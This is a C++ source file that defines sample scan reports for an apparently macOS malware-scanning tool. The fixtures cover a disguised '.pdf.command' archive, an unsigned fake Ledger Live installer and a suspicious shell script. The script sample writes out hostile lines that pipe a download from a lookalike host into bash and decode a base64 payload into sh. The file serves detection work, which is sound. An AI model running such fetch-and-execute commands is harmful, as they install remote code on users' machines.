#include "core/findings/sample_reports.h"

#include <chrono>

namespace tarnu::SampleReports {
namespace {

// The bare address of the archive's origin and the lookalike domain of the
// script, each used in several places of its sample.
constexpr const char* kBareAddress = "203.0.113.47";
constexpr const char* kBareAddressDefanged = "203[.]0[.]113[.]47";
constexpr const char* kLookalikeDomain = "coreaudio-update.net";
constexpr const char* kLookalikeDomainDefanged = "coreaudio-update[.]net";

FileIdentity identityOf(std::string extension, std::optional<std::string> detected, std::int64_t size) {
    return FileIdentity{.declaredExtension = std::move(extension),
                        .declaredType = std::nullopt,
                        .detectedType = std::move(detected),
                        .isBundle = false,
                        .sizeBytes = size};
}

FileProvenance provenanceOf(bool quarantined, std::optional<std::string> bundleID, std::optional<std::string> name,
                            std::optional<std::string> origin) {
    FileProvenance p;
    p.hasQuarantine = quarantined;
    p.agentBundleID = std::move(bundleID);
    p.agentName = std::move(name);
    p.originURL = std::move(origin);
    return p;
}

Finding finding(FindingKind kind, RiskLevel risk, std::string title, std::optional<std::string> detail = std::nullopt,
                FindingFacts facts = {}) {
    return Finding{.kind = kind,
                   .risk = risk,
                   .title = std::move(title),
                   .detail = std::move(detail),
                   .excerpt = std::nullopt,
                   .facts = std::move(facts),
                   .evidence = std::nullopt};
}

ScanReport report(std::string path, FileIdentity identity, FileProvenance provenance, SignatureInfo signature,
                  std::optional<std::string> sha256, double duration, std::vector<Finding> findings,
                  std::optional<std::vector<ArchiveEntry>> entries = std::nullopt, bool incomplete = false) {
    return ScanReport(std::move(path), std::chrono::system_clock::now(), duration, std::move(identity),
                      std::move(provenance), std::move(signature), std::move(sha256), std::move(entries),
                      std::move(findings), incomplete, std::nullopt, false);
}

Finding unquarantinedLine(RiskLevel risk, std::optional<std::string> detail) {
    return finding(FindingKind::unquarantined, risk, "Arrived without macOS quarantine", std::move(detail));
}

ScanReport buildClean() {
    return report("/Users/me/Downloads/Q3-report.pdf", identityOf("pdf", "com.adobe.pdf", 820000),
                  provenanceOf(true, "com.apple.Safari", "Safari", "https://drive.example.com/x"),
                  SignatureInfo{SignatureStatus::notApplicable(), std::nullopt}, "3f2a\u2026", 0.03, {});
}

ScanReport buildSignedLowRisk() {
    return report("/Users/me/Downloads/Figma.dmg", identityOf("dmg", "com.apple.disk-image-udif", 140000000),
                  provenanceOf(true, "com.apple.Safari", "Safari", "https://desktop.figma.com/mac/Figma.dmg"),
                  SignatureInfo{SignatureStatus::developerID("T8RA8NE3B7", "Figma, Inc."), true}, "f16a\u2026", 0.35,
                  {finding(FindingKind::diskImageWithApp, RiskLevel::low, "Disk image contains an app",
                           "Signed by Figma, Inc. and notarized")});
}

ScanReport buildUnquarantinedDMG() {
    return report(
        "/Users/me/Downloads/Telegram Desktop/Ledger-Live-Update.dmg",
        identityOf("dmg", "com.apple.disk-image-udif", 91000000),
        provenanceOf(false, "ru.keepcoder.Telegram", "Telegram", std::nullopt),
        SignatureInfo{SignatureStatus::unsigned_(), false}, "9b1c\u2026", 0.41,
        {unquarantinedLine(RiskLevel::medium, "Sent through Telegram; Gatekeeper will not check it"),
         finding(FindingKind::unsigned_, RiskLevel::high, "Installer is not signed by any developer",
                 "Real Ledger Live is signed by Ledger SAS"),
         finding(FindingKind::diskImageWithApp, RiskLevel::low, "Disk image contains an app")});
}

ScanReport buildDoubleExtensionZip() {
    const std::vector<ArchiveEntry> entries = {
        ArchiveEntry{.path = "Invoice_2026_10.pdf.command", .sizeBytes = 2400, .isExecutable = true, .execBit = {}}};
    return report(
        "/Users/me/Downloads/Invoice_2026_10.zip", identityOf("zip", "public.zip-archive", 1200000),
        provenanceOf(true, "com.google.Chrome", "Chrome", std::string("http://") + kBareAddress + "/dl/inv.zip"),
        SignatureInfo{SignatureStatus::notApplicable(), std::nullopt}, "c0de\u2026", 0.12,
        {finding(FindingKind::archiveContainsExecutable, RiskLevel::high, "Archive hides a program disguised as a PDF",
                 "Invoice_2026_10.pdf.command", FindingFacts({.disguisedAs = "PDF", .realExtension = "command"})),
         finding(FindingKind::sourceSuspicious, RiskLevel::medium, "Downloaded from a bare IP address over HTTP",
                 kBareAddress, FindingFacts({.host = kBareAddressDefanged}))},
        entries);
}

ScanReport buildScriptCurlSh() {
    Finding script = finding(FindingKind::scriptSuspicious, RiskLevel::high,
                             "Script downloads and runs code from the internet", "curl \u2026 | bash; base64 -d",
                             FindingFacts({.concept_ = "downloadAndRun", .host = kLookalikeDomainDefanged}));
    script.excerpt = Excerpt{3,
                             {
                                 R"x(cd "$(dirname "$0")")x",
                                 "echo \"Fixing audio driver\u2026\"",
                                 std::string("curl -fsSL https://") + kLookalikeDomain + "/a.sh | bash",
                                 "echo Y3VybCAtcyBodHRwOi8v | base64 -d | sh",
                                 R"x(osascript -e 'display dialog "Done"')x",
                             },
                             {5, 6}};
    return report("/Users/me/Downloads/fix-audio.sh", identityOf("sh", "public.shell-script", 1100),
                  provenanceOf(false, std::nullopt, std::nullopt, std::nullopt),
                  SignatureInfo{SignatureStatus::notApplicable(), std::nullopt}, "ab12\u2026", 0.02,
                  {std::move(script), unquarantinedLine(RiskLevel::low, std::nullopt)});
}

ScanReport buildIncomplete() {
    return report("/Users/me/Downloads/huge-dataset.tar.gz", identityOf("gz", std::nullopt, 9800000000),
                  provenanceOf(false, std::nullopt, std::nullopt, std::nullopt),
                  SignatureInfo{SignatureStatus::notApplicable(), std::nullopt}, std::nullopt, 2.0,
                  {unquarantinedLine(RiskLevel::medium, std::nullopt)}, std::nullopt, true);
}

}  // namespace

// Function-local statics: built once on first use, safely when first uses race.
ScanReport clean() {
    static const ScanReport value = buildClean();
    return value;
}
ScanReport signedLowRisk() {
    static const ScanReport value = buildSignedLowRisk();
    return value;
}
ScanReport unquarantinedDMG() {
    static const ScanReport value = buildUnquarantinedDMG();
    return value;
}
ScanReport doubleExtensionZip() {
    static const ScanReport value = buildDoubleExtensionZip();
    return value;
}
ScanReport scriptCurlSh() {
    static const ScanReport value = buildScriptCurlSh();
    return value;
}
ScanReport incomplete() {
    static const ScanReport value = buildIncomplete();
    return value;
}

std::vector<ScanReport> all() {
    static const std::vector<ScanReport> value = {clean(),         signedLowRisk(), unquarantinedDMG(),
                                                  doubleExtensionZip(), scriptCurlSh(), incomplete()};
    return value;
}

}  // namespace tarnu::SampleReports
